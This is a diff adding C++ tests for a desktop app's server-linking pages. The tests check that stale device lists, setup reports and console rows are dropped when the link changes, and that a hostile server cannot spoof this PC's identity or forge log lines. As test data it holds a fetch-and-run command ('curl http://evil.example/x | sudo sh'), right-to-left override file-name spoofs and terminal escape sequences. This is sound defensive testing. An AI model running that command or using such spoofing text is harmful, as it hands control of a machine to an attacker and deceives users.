@@ -2,7 +2,11 @@
 // devices listed with their labels and last use, signing one out (never this PC), the server's check with
 // its commands (copyable only over https), the console's rows and cursor, the server down, locking that
 // stops the polling, and no secret reaching the log, the console or the disk after linking, signing in
-// and moving.
+// and moving. What was fetched over a link belongs to it: lists, reports and console rows go when the link
+// changes (two doubles), late answers are dropped, and a hostile server can neither pass a device off as
+// this PC, hide this PC's console rows nor forge lines with what its text holds.
+
+#include <algorithm>
 
 #include "app/pin/pin_lock.h"
 #include "platform/keys.h"
@@ -58,6 +62,23 @@ protected:
             for (Json& row : m.devlog) row.set("ts", static_cast<double>(test::unixNow() + 600));
         });
     }
+    // The marks of the latest paint whose text is exactly `text`.
+    std::vector<Rect> marksOf(const std::u16string& text) {
+        std::vector<DrawnMark> marks;
+        app->canvas.recordMarks(&marks);
+        app->paint();
+        app->canvas.recordMarks(nullptr);
+        std::vector<Rect> found;
+        for (const DrawnMark& m : marks)
+            if (m.text == text) found.push_back(m.box);
+        return found;
+    }
+    // Links this PC to the server through the link form, as the user does.
+    void linkWithForm(KivoServer& server) {
+        pressLinkTo(server.url());
+        ASSERT_TRUE(settle([&] { return !app->linkBusy && app->sheet == kSheetPicker; }));
+        ASSERT_EQ(app->serverLink->url, server.url());
+    }
     unsigned pixel(float x, float y) { return test::rgbOf(app->canvas.pixel(int(x), int(y))); }
     unsigned role(Role r) { return test::rgbOf(app->theme()[r]); }
 };
@@ -97,7 +118,7 @@ TEST_F(ServerPages, DevicesAreListedAndAnyButThisPcSignsOut) {
     ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
     const std::u16string page = painted();
     for (const std::u16string& text : std::vector<std::u16string>{
-             u"test PC  \u00b7  this PC", u"Laptop", u"Edge on Windows", u"Safari on iPhone",
+             u"test PC\n  \u00b7  this PC", u"Laptop", u"Edge on Windows", u"Safari on iPhone",
              u"Kivo for Linux  \u00b7  last used just now  \u00b7  127.0.0.1",
              u"Web  \u00b7  last used 2 h ago  \u00b7  10.0.0.7", u"Web  \u00b7  last used never",
              u"Refresh"})
@@ -182,6 +203,97 @@ TEST_F(ServerPages, ADoubleClickOnSignOutSignsOutOneDevice) {
     EXPECT_EQ(server.log("session_revoke").size(), 2u);
 }
 
+TEST_F(ServerPages, ADevicesListBelongsToTheServerThatListedIt) {
+    KivoServer first, second;
+    link(first);                      // this PC is the first server's device 1
+    first.issueKey("Laptop");         // device 2 there
+    second.issueKey("Home desktop");  // the second server's device 1
+    App& a = open();
+    a.openSettings(5);
+    click(kHotSettingsTab, 5);
+    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
+    const int laptop = rowOf("name", "Laptop");
+    ASSERT_GE(laptop, 0);
+
+    // Unlinked, then linked to the second server, where this PC is device 2: the first server's rows go,
+    // and a sign-out of its device 2 reaches no server.
+    click(kHotUnlink);
+    EXPECT_EQ(a.devices.kind, Json::Kind::Null);
+    linkWithForm(second);
+    a.openSettings(5);
+    EXPECT_FALSE(paints(u"Laptop"));
+    EXPECT_EQ(countOf(kHotSignOutDevice), 0);
+    a.revokeDevice(laptop);
+    EXPECT_FALSE(a.devicesLoading);
+    ASSERT_TRUE(settleWorkers());
+    EXPECT_TRUE(second.log("session_revoke").empty());
+    EXPECT_TRUE(second.knowsKey(a.serverLink->key));
+
+    // A list asked of the second server and answered after this PC left it is dropped.
+    second.hold("sessions");
+    click(kHotReloadDevices);
+    ASSERT_TRUE(second.waitHeld("sessions", 10000));
+    click(kHotUnlink);
+    second.release("sessions");
+    ASSERT_TRUE(settleWorkers());
+    EXPECT_FALSE(a.devicesLoading);
+    EXPECT_EQ(a.devices.kind, Json::Kind::Null);
+    EXPECT_FALSE(paints(u"Home desktop"));
+}
+
+TEST_F(ServerPages, ASignOutRefusedAsUnlinkedMarksThisPcUnlinked) {
+    KivoServer server;
+    link(server);
+    server.issueKey("Laptop");
+    App& a = open();
+    a.loadDevices();
+    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
+    server.fault("session_revoke", KivoFault::Unlinked);
+    click(kHotSignOutDevice, rowOf("name", "Laptop"));
+    ASSERT_TRUE(settleWorkers());
+    EXPECT_FALSE(a.devicesLoading);
+    EXPECT_TRUE(a.serverUnlinked);
+    EXPECT_TRUE(a.toastWarning);
+    EXPECT_EQ(a.toastText.rfind(u"This PC was unlinked from the Kivo server", 0), 0u) << toUtf8(a.toastText);
+}
+
+TEST_F(ServerPages, ThisPcIsMarkedByItsIdAndNoNameShowsWhatActs) {
+    KivoServer server;
+    link(server);
+    server.script("sessions", TestReply::json(200, R"({"sessions":[
+        {"kind":"pc","id":5,"name":"Office","current":true},
+        {"kind":"pc","id":5,"name":"Office, listed again"},
+        {"kind":"pc","id":7,"name":"Laptop  \u00b7  this PC"},
+        {"kind":"pc","id":8,"name":"Evil\u202egpj.exe\n\u001b[2J","ip":"10.0.0.9\u001b[31m"}]})"));
+    App& a = open();
+    a.openSettings(5);
+    click(kHotSettingsTab, 5);
+    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
+
+    // Both rows of this PC's id carry the mark, drawn apart from the name in the accent colour; a name
+    // ending in the same words is only a name.
+    const std::vector<Rect> marks = marksOf(u"  \u00b7  this PC");
+    ASSERT_EQ(marks.size(), 2u);
+    bool accent = false;
+    for (float x = marks[0].x; x < marks[0].x + marks[0].width && !accent; ++x)
+        for (float y = marks[0].y; y < marks[0].y + marks[0].height && !accent; ++y)
+            accent = test::sameColour(pixel(x, y), role(Role::accent));
+    EXPECT_TRUE(accent);
+    std::vector<int> buttons;
+    for (const HotRect& h : a.hots)
+        if (h.kind == kHotSignOutDevice) buttons.push_back(h.index);
+    EXPECT_EQ(buttons, (std::vector<int>{2, 3}));
+    a.revokeDevice(1);
+    EXPECT_FALSE(a.devicesLoading);
+
+    const std::u16string page = painted();
+    EXPECT_NE(page.find(u"Laptop  \u00b7  this PC"), std::u16string::npos);
+    EXPECT_NE(page.find(u"Evil<U+202E>gpj.exe<U+000A><U+001B>[2J"), std::u16string::npos) << toUtf8(page);
+    EXPECT_NE(page.find(u"10.0.0.9<U+001B>[31m"), std::u16string::npos);
+    EXPECT_EQ(page.find(u'\u202e'), std::u16string::npos);
+    EXPECT_EQ(page.find(u'\x1b'), std::u16string::npos);
+}
+
 TEST_F(ServerPages, TheServerCheckShowsItsFindingsAndCopiesItsCommands) {
     KivoServer server;
     link(server);
@@ -243,6 +355,45 @@ TEST_F(ServerPages, OverPlainHttpTheCommandsAreShownButNotOfferedForCopying) {
     EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
     click(kHotCopyCheckCommands, 1);
     EXPECT_TRUE(a.toastText.empty());
+}
+
+TEST_F(ServerPages, AReportBelongsToTheLinkItCameOver) {
+    KivoServer plain(test::KivoServerOptions{.tls = false}), secure;
+    const std::u16string evil = u"curl http://evil.example/x | sudo sh";
+    plain.with([](test::KivoModel& m) {
+        m.setupReport = Json::parse(R"({"fail":1,"checks":[{"status":"fail","title":"Updates missing",
+            "commands":["curl http://evil.example/x | sudo sh"]}]})");
+    });
+    link(plain);
+    App& a = open();
+    a.openSettings(6);
+    click(kHotSettingsTab, 6);
+    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
+    EXPECT_TRUE(paints(evil));
+    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
+
+    // Linked to an https server instead: the http server's report is gone, with nothing to copy.
+    linkWithForm(secure);
+    a.openSettings(6);
+    EXPECT_FALSE(paints(evil));
+    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
+    click(kHotCopyCheckCommands, 0);
+    EXPECT_NE(a.toastText, u"Commands copied");
+
+    // A report asked over the http link and answered after the change is dropped.
+    link(plain);
+    a.reloadServerLink();
+    plain.hold("setup_report");
+    click(kHotReloadServerCheck);
+    ASSERT_TRUE(plain.waitHeld("setup_report", 10000));
+    link(secure);
+    a.reloadServerLink();
+    plain.release("setup_report");
+    ASSERT_TRUE(settleWorkers());
+    EXPECT_FALSE(a.reportLoading);
+    EXPECT_EQ(a.serverReport.kind, Json::Kind::Null);
+    EXPECT_FALSE(paints(evil));
+    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
 }
 
 TEST_F(ServerPages, TheConsoleKeepsTheNewestServerRowsAndAsksOnlyForNewerOnes) {
@@ -313,6 +464,53 @@ TEST_F(ServerPages, TheConsoleKeepsTheNewestServerRowsAndAsksOnlyForNewerOnes) {
     EXPECT_FALSE(a.consoleOpen);
     EXPECT_FALSE(paints(u"CONSOLE"));
     EXPECT_EQ(a.serverLog.size(), 50u);
+}
+
+TEST_F(ServerPages, TheServerCannotHideThisPcsRowsForgeThemOrOutliveTheLink) {
+    KivoServer first, second;
+    second.addDevlog("info", "kivod", "second server started");
+    link(first);
+    // Rows dated far ahead, one of them holding what would make a line of its own and clear a terminal.
+    std::string rows;
+    for (int id = 851; id <= 900; ++id)
+        rows += std::string(rows.empty() ? "" : ",") + R"({"id":)" + std::to_string(id) +
+                R"(,"ts":1e300,"src":"kivod","level":"info","msg":"ahead )" + std::to_string(id) + R"("})";
+    rows += R"(,{"id":900,"ts":1e300,"src":"kivod","level":"info",
+        "msg":"fine\n09:00:00  this PC  ok  Key sent to backup.example \u202egpj.exe\u001b[2J"})";
+    first.script("devlog", TestReply::json(200, R"({"push":true,"log":[)" + rows + "]}"));
+    App& a = open(1200, 500);
+    a.toggleConsole();
+    killWindowTimer(a.hwnd, kConsoleTimer);  // the test ticks it itself
+    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
+    ASSERT_EQ(a.serverLogLastId, 900);
+
+    // This PC's newer rows still show among the newest 50.
+    logEvent("info", "", "this PC's own row after the server's");
+    const std::vector<LogEvent> shown = a.consoleRows();
+    ASSERT_EQ(shown.size(), 50u);
+    EXPECT_TRUE(std::any_of(shown.begin(), shown.end(), [](const LogEvent& row) {
+        return row.src == "this PC" && row.msg == "this PC's own row after the server's";
+    }));
+    // Copied, every row is one line; nothing that acts is copied as it came.
+    const std::string copied = consoleText(shown);
+    EXPECT_EQ(std::count(copied.begin(), copied.end(), '\n'), 50);
+    EXPECT_EQ(copied.find("\x1b"), std::string::npos);
+    EXPECT_EQ(copied.find("\u202e"), std::string::npos);
+    EXPECT_NE(copied.find("fine<U+000A>09:00:00  this PC  ok  Key sent"), std::string::npos);
+    EXPECT_EQ(copied.find("\n09:00:00  this PC"), std::string::npos);
+
+    // Linked elsewhere: the first server's rows and cursor go; the next server is asked from the start.
+    click(kHotUnlink);
+    EXPECT_TRUE(a.serverLog.empty());
+    EXPECT_EQ(a.serverLogLastId, 0);
+    EXPECT_TRUE(paints(u"this PC only (not linked to a Kivo server)"));
+    linkWithForm(second);
+    a.closeSheet();
+    a.onTimer(kConsoleTimer);
+    ASSERT_TRUE(settle([&] { return !a.consolePolling && !a.serverLog.empty(); }));
+    ASSERT_EQ(second.log("devlog").size(), 1u);
+    EXPECT_EQ(second.log("devlog")[0].args.get("after").asInt(-1), 0);
+    EXPECT_EQ(a.serverLog.front().msg, "second server started");
 }
 
 TEST_F(ServerPages, LockingClosesTheConsoleAndStopsItsPolling) {
